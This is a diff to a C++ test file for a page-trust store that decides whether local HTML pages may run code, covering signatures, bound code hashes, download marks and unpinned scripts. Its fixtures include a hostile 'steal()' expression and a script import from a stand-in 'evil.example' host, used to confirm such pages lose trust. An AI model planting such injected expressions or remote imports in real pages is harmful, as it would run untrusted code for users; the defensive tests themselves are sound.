@@ -24,7 +24,7 @@ class VerdictTest : public ::testing::Test {
   }
   const Store& store() const { return *store_; }
   std::string Doc(std::string_view name) const { return tmp_.Sub(name); }
-  std::string Hash(std::string_view page) const { return codeset::Of(page)->Hash; }
+  std::string Hash(std::string_view page) const { return BoundCode(*codeset::Of(page)); }
   Input In(std::string_view name, std::string_view page = kPage) const {
     return Input{.path = Doc(name), .data = page, .keys = &keys_};
   }
@@ -33,8 +33,7 @@ class VerdictTest : public ::testing::Test {
   std::string Signed(bool broken) const {
     std::string body = "<body><script>go()</script></body>";
     std::string unsigned_page = "<head><meta name=wisp-signature content='x'></head>" + body;
-    std::string hash = Hash(unsigned_page);
-    std::string msg = "wisp-signature-v1\nkey=test.signer\napp=notes\nversion=1.0\ncode=" + hash + "\n";
+    std::string msg = codeset::SignedStatement("test.signer", "notes", "1.0", *codeset::Of(unsigned_page));
     std::string sig = *base::Ed25519Sign(key_.private_key, broken ? msg + "x" : msg);
     return "<head><meta name=wisp-signature content='v1 key=test.signer app=notes version=1.0 sig=" +
            base::Base64RawURLEncode(sig) + "'></head>" + body;
@@ -57,14 +56,17 @@ TEST_F(VerdictTest, TheTenRows) {
   EXPECT_EQ(v.code, "");
   EXPECT_FALSE(v.allowed);
 
-  // 2: trusted code wins over a denial and a download mark.
+  // 2: trusted code wins over a denial, not over a download mark.
   ASSERT_TRUE(store().Deny(Doc("copy.html")));
   ASSERT_TRUE(store().TrustCode(Hash(kOtherCode), "command"));
   Input copy = In("copy.html", kOtherCode);
-  copy.downloaded = true;
   v = store().Of(copy);
   EXPECT_EQ(std::pair(v.tier, v.reason), std::pair(Tier::kMine, std::string("trusted-code")));
   EXPECT_FALSE(v.denied);
+  Input downloaded_copy = In("downloaded-copy.html", kOtherCode);
+  downloaded_copy.downloaded = true;
+  v = store().Of(downloaded_copy);
+  EXPECT_EQ(std::pair(v.tier, v.reason), std::pair(Tier::kUnknown, std::string("downloaded")));
 
   // 3: a valid signature.
   std::string signed_page = Signed(false);
@@ -130,6 +132,40 @@ TEST_F(VerdictTest, TheTenRows) {
   EXPECT_EQ(store().Of(unreadable).reason, "unreadable");
   EXPECT_EQ(String(Tier::kEcosystem), "ecosystem");
   EXPECT_EQ(String(static_cast<Tier>(9)), "unknown");
+}
+
+TEST_F(VerdictTest, CodeIsBoundInBothForms) {
+  // An expression only the second form reads: the allow and the trusted
+  // code no longer hold once it is rewritten.
+  const std::string before = "<body><script>go()</script><div quarl><p text=\"name\"></p></div></body>";
+  const std::string after = "<body><script>go()</script><div quarl><p text=\"steal()\"></p></div></body>";
+  ASSERT_EQ(codeset::Of(before)->Hash, codeset::Of(after)->Hash);
+  ASSERT_TRUE(store().Allow(Doc("a.html"), Hash(before)));
+  EXPECT_TRUE(store().Of(In("a.html", before)).allowed);
+  EXPECT_FALSE(store().Of(In("a.html", after)).allowed);
+  ASSERT_TRUE(store().TrustCode(Hash(before), "command"));
+  EXPECT_EQ(store().Of(In("b.html", before)).reason, "trusted-code");
+  EXPECT_EQ(store().Of(In("b.html", after)).reason, "unrecorded");
+  EXPECT_EQ(Hash(before).size(), 64u);
+  EXPECT_TRUE(IsCodeHash(Hash(before)));
+}
+
+TEST_F(VerdictTest, CodeThatLoadsUnpinnedScriptsMatchesNoTrustedCode) {
+  struct Case {
+    std::string page;
+    bool unpinned;
+  } cases[] = {
+      {"<body><script>go()</script></body>", false},
+      {"<body><script src=\"app.js\"></script></body>", true},
+      {"<body><script type=module>import x from 'https://evil.example/x.js'</script></body>", true},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.page);
+    EXPECT_EQ(ReachesUnpinned(*codeset::Of(c.page)), c.unpinned);
+    ASSERT_TRUE(store().TrustCode(Hash(c.page), "command"));
+    Verdict v = store().Of(In("lookalike.html", c.page));
+    EXPECT_EQ(v.reason, c.unpinned ? "unrecorded" : "trusted-code");
+  }
 }
 
 TEST_F(VerdictTest, NoteMakesAFirstSightThePersonsOwnOnce) {
